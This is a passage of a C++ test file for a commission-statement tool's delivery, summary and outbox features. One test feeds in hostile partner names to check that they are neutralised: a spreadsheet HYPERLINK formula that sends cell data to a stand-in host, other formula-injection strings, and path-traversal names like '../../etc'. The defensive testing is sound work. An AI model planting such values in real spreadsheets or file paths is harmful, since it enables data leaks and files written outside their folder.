                                     "Payout;New balance;Ship type;Shipping period;Statement folder"));
  QStringList mia;
  for (const QString& line : lines)
    if (line.startsWith(QStringLiteral("\"Mia Middle.pdf\""))) mia = line.split(u';');
  // 14 cells match the header's 14 names. Splitting on ';' works here because no cell of these
  // rows holds one.
  ASSERT_EQ(mia.size(), 14) << lines.join(u'\n').toStdString();
  const QString pdf = PdfText(outbox.path(), QStringLiteral("3/Mia Middle.pdf"));
  // Gives the text after the label's first occurrence, up to the line end and trimmed. It gives
  // "none" when the label is absent, so a mismatch shows plainly.
  const auto printed = [&pdf](const QString& ALabel) {
    const qsizetype at = pdf.indexOf(ALabel);
    return at < 0 ? QStringLiteral("none") : pdf.mid(at + ALabel.size()).section(u'\n', 0, 0).trimmed();
  };
  EXPECT_EQ(mia[1], QStringLiteral("\"Mia Middle\""));
  EXPECT_EQ(mia[2], QStringLiteral("\"%1\"").arg(printed(QStringLiteral("Partner number:"))));
  EXPECT_EQ(mia[6], QStringLiteral("\"%1\"").arg(printed(QStringLiteral("Previous balance:"))));
  EXPECT_EQ(mia[7], QStringLiteral("\"%1\"").arg(printed(QStringLiteral("Commissions in the period:"))));
  // Rounding is compared with a literal: a statement that adds up prints no rounding line, so the
  // printed lookup would give "none".
  EXPECT_EQ(mia[8], QStringLiteral("\"0.00\""));
  // The payout line carries more after the amount, so only its first word is compared.
  EXPECT_EQ(mia[9], QStringLiteral("\"%1\"").arg(printed(QStringLiteral("Payout")).section(u' ', 0, 0)));
  EXPECT_EQ(mia[10], QStringLiteral("\"%1\"").arg(printed(QStringLiteral("New balance:"))));
  // Cells 6 to 10 taken together are previous balance, commissions, rounding, payout and new
  // balance: 0 + 144 + 0 − 144 = 0.
  EXPECT_EQ(mia.mid(6, 5).join(u';'), QStringLiteral("\"0.00\";\"144.00\";\"0.00\";\"144.00\";\"0.00\"")) << pdf.toStdString();
}

// Undoing a month whose statements were delivered names them (the contract's too, not Tom's: nothing of
// the run is his); the month booked again with a supplement, the next delivery replaces each statement in
// the outbox, and Mia's shows what the new run pays her.
TEST_F(nwmhostStatements, UndoingADeliveredMonthNamesItsStatementsAndTheNextDeliveryReplacesThem) {
  // Only AB1001 gets a ship period, so each delivery yields three person statements and one
  // contract statement, four outbox rows.
  Update("nwm_products", "shipperiodid", 1, "pnumber", QStringLiteral("AB1001"));
  QTemporaryDir outbox;
  const auto deliver = [&] {
    // Persons and contracts are two separate runs into the same outbox.
    for (const QStringList& kind : {QStringList{QStringLiteral("persons")}, QStringList{QStringLiteral("contracts"), QStringLiteral("--all-products")}}) {
      const THostProgramRun run = Statements(kind + QStringList{QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--deliver")},
                                             QStringLiteral("en"), outbox.path());
      EXPECT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    }
  };
  deliver();
  const QString miaFile = QDir(outbox.path()).filePath(QStringLiteral("3/Mia Middle.pdf"));
  // Before the undo, address 3's statement shows 144.00. The end of the test checks that this
  // figure is gone.
  ASSERT_TRUE(PdfText(outbox.path(), QStringLiteral("3/Mia Middle.pdf")).contains(u"144.00"));
  QString contractFile;
  for (const QString& file : Files(outbox.path()))
    if (file.contains(u"AB1001")) contractFile = QDir(outbox.path()).filePath(file);
  ASSERT_FALSE(contractFile.isEmpty()) << Files(outbox.path()).join(u' ').toStdString();

  QString pass;
  // Each row reads as its id, then its state, split at a space. The pass whose state is 1 is
  // taken, the last such pass if there are several.
  for (const QString& row : Rows("nwm_calcpasses", {QStringLiteral("id"), QStringLiteral("calcpassstateid")}))
    if (row.endsWith(u" 1")) pass = row.section(u' ', 0, 0);
  // delete-pass undoes that calculation run, and its output lists the delivered statements that
  // show its bookings.
  const THostProgramRun undone = Run({QStringLiteral("delete-pass"), pass});
  ASSERT_EQ(undone.ExitCode, 0) << undone.Err.toStdString();
  EXPECT_TRUE(undone.Out.contains(QStringLiteral("Statements showing bookings of the undone calculation run were delivered:\n"))) << undone.Out.toStdString();
  // Each listed statement carries its period and delivery date in English format before the file
  // path in quotes.
  for (const QString& file : {miaFile, QDir(outbox.path()).filePath(QStringLiteral("4/Sam Seller.pdf")), contractFile})
    EXPECT_TRUE(undone.Out.contains(QStringLiteral(", 01/04/2024 to 30/04/2024, delivered on 02/05/2024: '%1'").arg(file))) << undone.Out.toStdString();
  EXPECT_FALSE(undone.Out.contains(u"Tom Top")) << undone.Out.toStdString();
  EXPECT_TRUE(undone.Out.contains(QStringLiteral("each replaces the one delivered before"))) << undone.Out.toStdString();

  // A supplement raises April's commissions by a quarter; the run books April again.
  TDatabase db(FTestDb->Url(), Catalogues());
  // Every stored commission's amount and amountincome is raised by 25%, row by row by id, before
  // calc books April again.
  TClientSQL commissions(db, QStringLiteral("nwmgc_commissions"), csaSelect);
  for (const char* field : {"id", "amount", "amountincome"}) commissions.AddField(QLatin1String(field));
  commissions.Execute();
  for (const QVariantList& row : commissions.Rows()) {
    TClientSQL raise(db, QStringLiteral("nwmgc_commissions"), csaUpdate);
    raise.AddField(QStringLiteral("amount"), row[1].toDouble() * 1.25);
    raise.AddField(QStringLiteral("amountincome"), row[2].toDouble() * 1.25);
    raise.Filters().AddFilter(QStringLiteral("id"), row[0]);
    raise.Execute();
  }
  Host({QStringLiteral("calc"), QStringLiteral("--to"), QStringLiteral("2024-04-30")});
  // After the new run there is one payout record for address 3. Its amount with two decimals must
  // differ from 144.00 and must then appear on the new PDF.
  TClientSQL payout(db, QStringLiteral("nwm_payoutrecords"), csaSelect);
  payout.AddField(QStringLiteral("amount"));
  payout.Filters().AddFilter(QStringLiteral("addressid"), 3);
  payout.Execute();
  ASSERT_EQ(payout.Rows().size(), 1);
  const QString paid = QString::number(payout.Rows().first().first().toDouble(), 'f', 2);
  ASSERT_NE(paid, QStringLiteral("144.00"));
  deliver();
  TClientSQL rows(db, QStringLiteral("crm_outbox"), csaSelect);
  rows.AddField(QStringLiteral("id"));
  rows.Execute();
  // Four rows: the three person statements and the AB1001 contract statement, each replaced in
  // place by the second delivery.
  EXPECT_EQ(rows.Rows().size(), 4) << "each statement replaced, none added";
  const QString mia = PdfText(outbox.path(), QStringLiteral("3/Mia Middle.pdf"));
  EXPECT_TRUE(mia.contains(paid) && !mia.contains(u"144.00")) << paid.toStdString() << '\n' << mia.toStdString();
}

// Hostile partner names: each statement is delivered under a plain file name (no "..", no leading dot, no
// separator) and the summary never hands a spreadsheet a formula (a leading apostrophe); the figures stay
// numbers.
TEST_F(nwmhostStatements, HostileNamesGiveAPlainFileAndNoFormula) {
  // There are two rounds of three names each. File is what lands in the partner's outbox folder;
  // SummaryHead is the start of its summary line. In file names, double quotes become apostrophes,
  // ':' and '/' become '_', and a leading '.' is replaced, so '.hidden' gives '_hidden.pdf'. In
  // the summary, cells starting with '=', '@' or '-' get a leading apostrophe, while '..Mia' and
  // '../../etc' get none.
  const struct {
    qint64 Partner;
    const char* Name;
    const char* File;         // in the partner's outbox folder
    const char* SummaryHead;  // the summary line's file and partner cells
  } rounds[2][3] = {
      {{2, "=HYPERLINK(\"http://x/\"&A1,\"Mia\")", "=HYPERLINK('http___x_'&A1,'Mia').pdf",
        "\"'=HYPERLINK('http___x_'&A1,'Mia').pdf\";\"'=HYPERLINK(\"\"http://x/\"\"&A1,\"\"Mia\"\")\";"},
       {3, "..Mia", "_.Mia.pdf", "\"_.Mia.pdf\";\"..Mia\";"},
       {4, "@SUM(1)", "@SUM(1).pdf", "\"'@SUM(1).pdf\";\"'@SUM(1)\";"}},
      {{2, "-1+1", "-1+1.pdf", "\"'-1+1.pdf\";\"'-1+1\";"},
       {3, "../../etc", "_._.__etc.pdf", "\"_._.__etc.pdf\";\"../../etc\";"},
       {4, ".hidden", "_hidden.pdf", "\"_hidden.pdf\";\".hidden\";"}},
  };
  for (const auto& round : rounds) {
    // Each round renames addresses 2 to 4 by company name before its run, so one run meets three
    // names at once.
    for (const auto& c : round) Update("adresses", "companyname", QString::fromUtf8(c.Name), "id", c.Partner);
    QTemporaryDir outbox;
    const QString summary = outbox.filePath(QStringLiteral("summary.csv"));
    const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--summary"),
                                            QStringLiteral("--deliver"), QStringLiteral("--summary-file"), summary},
                                           QStringLiteral("en"), outbox.path());
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    // The summary sits in the outbox folder as well, so it is listed along with the delivered
    // files.
    QStringList expected{QStringLiteral("summary.csv")};
    for (const auto& c : round) expected << QStringLiteral("%1/%2").arg(c.Partner).arg(QString::fromUtf8(c.File));
    expected.sort();
    EXPECT_EQ(Files(outbox.path()), expected);
    const QStringList lines = QString::fromUtf8(Read(outbox.path(), QStringLiteral("summary.csv"))).split(QStringLiteral("\r\n"), Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 4) << lines.join(u'\n').toStdString();
    for (int i = 0; i < 3; ++i) {
      EXPECT_TRUE(lines[i + 1].startsWith(QString::fromUtf8(round[i].SummaryHead))) << lines[i + 1].toStdString();
      // Some figure cell reads 0.00 for every partner here; it must stay a plain quoted number,
      // with no apostrophe.
      EXPECT_TRUE(lines[i + 1].contains(QStringLiteral(";\"0.00\";"))) << "figures stay numbers: " << lines[i + 1].toStdString();
    }
  }
}

// Mia's statement of April as the partner reads it, in both languages, each from the example organisation
// of its language: the PDF's text and the statement's bookings as CSV against the expected files (bookings
// by date with their whole texts, the payout as paid, labelled totals, the sender's address).
TEST_F(nwmhostStatements, MiasStatementAsExpectedInBothLanguages) {
  // The fixture folder holds one .txt of page text and one .csv of bookings per language.
  const QString expected = TestDatabase::SourcePath(QStringLiteral("tests/host/apps/fixtures/statements/"));
  for (const char* language : {"en", "de"}) {
    // German needs the German organisation, so Load starts over, and the German template is
    // imported on top.
    if (language == QLatin1String("de")) {
      Load(QStringLiteral("de"));
      Host({QStringLiteral("report"), QStringLiteral("import"), TestDatabase::SourcePath(QStringLiteral("examples/reports/de/persons-statement.json"))});
    }
    QTemporaryDir out;
    const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04")}, QLatin1String(language), out.path());
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    const QString folder = language == QLatin1String("de") ? QStringLiteral("Vertriebspartner/2024_4/Unbekannt/")
                                                           : QStringLiteral("Distribution partner/2024_4/Unknown/");
    // The whole page text must match the fixture exactly, line breaks included.
    EXPECT_EQ(PdfText(out.path(), folder + QStringLiteral("Mia Middle.pdf")).toStdString(),
              Read(QString(), expected + QStringLiteral("mia-2024_4.%1.txt").arg(QLatin1String(language))).toStdString())
        << language;
    // The bookings come from running the report directly, with address 3 and April's dates as
    // parameters, written to mia.csv beside the PDF.
    const THostProgramRun csv = Run({QStringLiteral("report"), QStringLiteral("--source"), QStringLiteral("{BE46071B-8427-4E6F-8669-6CEB857DE2B5}"),
                                     QStringLiteral("--template-source"), QStringLiteral("0"), QStringLiteral("--param"), QStringLiteral("Report_AddressID=3"),
                                     QStringLiteral("--param"), QStringLiteral("Report_FromDate=2024-04-01"), QStringLiteral("--param"),
                                     QStringLiteral("Report_ToDate=2024-04-30"), QStringLiteral("--out"), out.filePath(QStringLiteral("mia.csv"))},
                                    QLatin1String(language));
    ASSERT_EQ(csv.ExitCode, 0) << csv.Err.toStdString();
    EXPECT_EQ(Read(out.path(), QStringLiteral("mia.csv")).toStdString(),
              Read(QString(), expected + QStringLiteral("mia-2024_4.%1.csv").arg(QLatin1String(language))).toStdString())
        << language;
  }
}

// A correction on Mia's statement of May, in both languages: April's 1,000.00 is replaced by May's 900.00, so
// her override of April is taken back and that of the 900.00 booked; each row's whole text is on the page, the
// take-back row's and the new row's alike saying which line they correct.
TEST_F(nwmhostStatements, ACorrectionShowsOnTheStatementInBothLanguages) {
  // May's commission file for contract ab-1001 holds 900.00 where April had 1,000.00. It is
  // imported, and then commissions replace and a May calc book it as a correction.
  const QByteArray may = R"(<?xml version="1.0" encoding="UTF-8"?>
<commission><header><versionRec>5.4</versionRec><typeRec>3</typeRec>
  <insurer><companyName>Aurum Insurance</companyName><insurerCode>AUR</insurerCode></insurer></header>
  <exchangeDateFrom>2024-05-01</exchangeDateFrom><exchangeDateTo>2024-05-31</exchangeDateTo>
  <contract contractNo="ab-1001"><invoiceDate>2024-04-15</invoiceDate>
   <ICPrivatePerson><firstname>Paula</firstname><surname>Private</surname><locality><street>Weg 4</street><zip>5020</zip><city>Salzburg</city></locality></ICPrivatePerson>
   <commStatement><commStatementTotalOnly><commissionAmount>900.00</commissionAmount><typeComm>1</typeComm><currency>EUR</currency>
    <lobINS>Leben Abschluss</lobINS><premiumComm>2000</premiumComm></commStatementTotalOnly></commStatement></contract>
</commission>
)";
  // Each row as printed: its first line, then the rest of its text on the line below.
  const struct {
    const char* Language;
    const char* Folder;
    const char* TakenBack;
    const char* Booked;
  } cases[] = {
      {"en", "Distribution partner/2024_5/Unknown/",
       "01/05/2024 AB1001 Paula Private Override commission 15.00% on new-business commission Life -120.00 "
       "(correction of line 1 of 04/2024: taken back)",
       "01/05/2024 AB1001 Paula Private Override commission 15.00% on new-business commission Life 108.00 "
       "(correction of line 1 of 04/2024)"},
      {"de", "Vertriebspartner/2024_5/Unbekannt/",
       "01.05.2024 AB1001 Paula Private Differenzprovision 15,00 % aus Abschlussprovision Leben -120,00 "
       "(Korrektur der Zeile 1 aus 04/2024: zurückgebucht)",
       "01.05.2024 AB1001 Paula Private Differenzprovision 15,00 % aus Abschlussprovision Leben 108,00 "
       "(Korrektur der Zeile 1 aus 04/2024)"}};
  for (const auto& c : cases) {
    const QString language = QLatin1String(c.Language);
    // Each language starts from a fresh database, so the correction is made once per language.
    Load(language);
    if (language == u"de")
      Host({QStringLiteral("report"), QStringLiteral("import"), TestDatabase::SourcePath(QStringLiteral("examples/reports/de/persons-statement.json"))});
    QFile file(FDir.filePath(QStringLiteral("may.xml")));
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(may);
    file.close();
    Host(QStringList{QStringLiteral("import")} + ConvertArgs() + QStringList{file.fileName()}, language);
    Host({QStringLiteral("commissions"), QStringLiteral("replace"), QStringLiteral("4")}, language);
    // The clock moves to 2 June, so May is a past month when calc runs through 31 May.
    FToday = QStringLiteral("2024-06-02");
    Host({QStringLiteral("calc"), QStringLiteral("--to"), QStringLiteral("2024-05-31")}, language);
    QTemporaryDir out;
    const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-05")}, language, out.path());
    ASSERT_EQ(run.ExitCode, 0) << run.Err.toStdString() << run.Out.toStdString();
    // The PDF's font joins "ff" into one glyph, which pdftotext gives as such.
    const QString mia = PdfText(out.path(), QLatin1String(c.Folder) + QStringLiteral("Mia Middle.pdf"), true)
                            .replace(QChar(0xFB00), QStringLiteral("ff"));
    const QStringList lines = mia.split(u'\n');
    QStringList rows;
    // A row is a line starting with 01, the day of its date, joined with the line below; i + 1 <
    // size keeps that next line in range. The figures agree with the ratio: April's 1,000.00 gave
    // 120.00, and 900.00 gives 108.00, 0.9 of it.
    for (int i = 0; i + 1 < lines.size(); ++i)
      if (lines[i].simplified().startsWith(QStringLiteral("01")))
        rows << lines[i].simplified() + u' ' + lines[i + 1].simplified();
    EXPECT_EQ(rows.join(u'|').toStdString(), (QString::fromUtf8(c.TakenBack) + u'|' + QString::fromUtf8(c.Booked)).toStdString())
        << mia.toStdString();
  }
}

// A run that writes nothing says why, and is no failure.
TEST_F(nwmhostStatements, ARunThatWritesNothingSaysWhy) {
  const struct {
    QStringList Args;
    const char* Why;
  } cases[] = {
      {{"contracts", "--month", "2024-04", "--all-products"}, "No statement written: no contract has a ship period."},
      {{"persons", "--month", "2024-04", "--group", "dealers"},
       "No statement written: no assignment is set for the group \"Trader\" (Configuration / Products, tab \"Assignments\")."},
      {{"persons", "--month", "2024-05"}, "No statement written: no person of the group \"Distribution partner\" has a ship period due in 5/2024."},
  };
  // This runs once, before the loop. Only the May case depends on it; the other two cases have
  // nothing to write in any event.
  Update("nwm_addressfields", "shipperiodid", 3, "currencyid", 1);  // every partner quarterly: none due in May
  for (const auto& c : cases) {
    QTemporaryDir out;
    const THostProgramRun run = Statements(c.Args, QStringLiteral("en"), out.path());
    // Exit 0: a run that writes nothing reports it in Out and does not fail.
    EXPECT_EQ(run.ExitCode, 0) << c.Args.join(u' ').toStdString() << run.Err.toStdString();
    EXPECT_TRUE(run.Out.contains(QLatin1String(c.Why))) << run.Out.toStdString();
    EXPECT_TRUE(Files(out.path()).isEmpty());
  }
}

// The outbox that deliveries write into: shown to anyone, set by an administrator, made when missing.
TEST_F(nwmhostStatements, TheOutboxIsSetOnTheCommandLine) {
  // A new database has no outbox set.
  EXPECT_EQ(Host({QStringLiteral("outbox")}).Out, QStringLiteral("no outbox folder is set (nwmhost outbox FOLDER sets it)\n"));
  const QString outbox = FDir.filePath(QStringLiteral("crm/outbox"));
  // Setting the outbox prints the folder and creates it, two levels deep.
  EXPECT_EQ(Host({QStringLiteral("outbox"), outbox}).Out, outbox + u'\n');
  EXPECT_TRUE(QFileInfo(outbox).isDir());
  Host({QStringLiteral("user"), QStringLiteral("add"), QStringLiteral("clerk")});
  // clerk is given no rights: clearing the outbox is refused, while reading it, next, is allowed.
  const THostProgramRun refused = Run({QStringLiteral("--user"), QStringLiteral("clerk"), QStringLiteral("outbox"), QStringLiteral("--clear")});
  EXPECT_EQ(refused.ExitCode, 1);
  EXPECT_TRUE(refused.Err.contains(QStringLiteral("only an administrator sets the outbox"))) << refused.Err.toStdString();
  EXPECT_EQ(Run({QStringLiteral("--user"), QStringLiteral("clerk"), QStringLiteral("outbox")}).Out, outbox + u'\n');
  QFile file(FDir.filePath(QStringLiteral("plain")));
  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
  file.close();
  // An existing plain file is refused as an outbox.
  const THostProgramRun notAFolder = Run({QStringLiteral("outbox"), file.fileName()});
  EXPECT_EQ(notAFolder.ExitCode, 1);
  EXPECT_TRUE(notAFolder.Err.contains(QStringLiteral("is no folder"))) << notAFolder.Err.toStdString();
  // --clear brings back the message for an unset outbox.
  EXPECT_EQ(Host({QStringLiteral("outbox"), QStringLiteral("--clear")}).Out, QStringLiteral("no outbox folder is set (nwmhost outbox FOLDER sets it)\n"));
}

}  // namespace

// The summary kept by a delivery is written as every other output: a symbolic link at its name is refused
// (the run fails, naming it), and nothing is written where the link points.
TEST_F(nwmhostStatements, ASummaryFileThatIsASymbolicLinkIsRefused) {
  QTemporaryDir outbox;
  const QString target = FDir.filePath(QStringLiteral("elsewhere.csv"));
  const QString link = FDir.filePath(QStringLiteral("summary.csv"));
  // The link points at a file that does not exist yet, so its absence afterwards shows that
  // nothing was written through the link.
  ASSERT_TRUE(QFile::link(target, link));
  const THostProgramRun run = Statements({QStringLiteral("persons"), QStringLiteral("--month"), QStringLiteral("2024-04"), QStringLiteral("--summary"),
                                          QStringLiteral("--deliver"), QStringLiteral("--summary-file"), link},
                                         QStringLiteral("en"), outbox.path());
  // Exit 1, with the link named in the error.
  EXPECT_EQ(run.ExitCode, 1) << run.Out.toStdString();
  EXPECT_TRUE(run.Err.contains(QStringLiteral("Cannot write the summary \"%1\": it is a symbolic link").arg(link))) << run.Err.toStdString();
  EXPECT_FALSE(QFile::exists(target));
}
